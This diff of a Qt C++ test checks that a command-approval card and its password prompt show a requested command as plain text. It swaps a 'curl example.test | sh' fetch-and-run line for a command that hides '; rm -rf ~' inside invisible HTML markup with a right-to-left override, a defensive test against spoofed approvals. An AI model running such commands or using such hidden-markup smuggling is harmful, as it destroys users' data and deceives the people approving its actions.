@@ -149,11 +149,19 @@ TEST_F(ApprovalCardPam, AllowDecidesOnlyTheRequestTheCardShowed) {
 }
 
 TEST_F(ApprovalCardPam, DenyNeedsNoAuthenticationAndCancelChangesNothing) {
-    QProcess* hook = hold(withCommand("curl example.test | sh"));
-    ApprovalCardView* card = cardShowing("curl example.test | sh");
+    // Markup and a right-to-left override in the command: the card and the
+    // password question both show them as they are.
+    const std::string command = "ls <span style='display:none'>; rm -rf ~</span>\\u202e";
+    QProcess* hook = hold(withCommand(command));
+    ApprovalCardView* card = cardShowing("ls <span style='display:none'>; rm -rf ~</span><U+202E>");
     ASSERT_NE(card, nullptr);
     card->allowButton()->click();
     ASSERT_TRUE(waitFor([&] { return auth->passwordDialog() != nullptr; }));
+    auto* question = auth->passwordDialog()->findChild<QLabel*>("reason");
+    ASSERT_NE(question, nullptr);
+    EXPECT_EQ(question->textFormat(), Qt::PlainText);
+    EXPECT_EQ(question->text(),
+              "Tarnwick wants to allow Claude Code to run ls <span style='display:none'>; rm -rf ~</span><U+202E>.");
     auth->passwordDialog()->findChild<QDialogButtonBox*>()->button(QDialogButtonBox::Cancel)->click();
     ASSERT_TRUE(waitFor([&] { return auth->passwordDialog() == nullptr; }));
     QCoreApplication::processEvents();
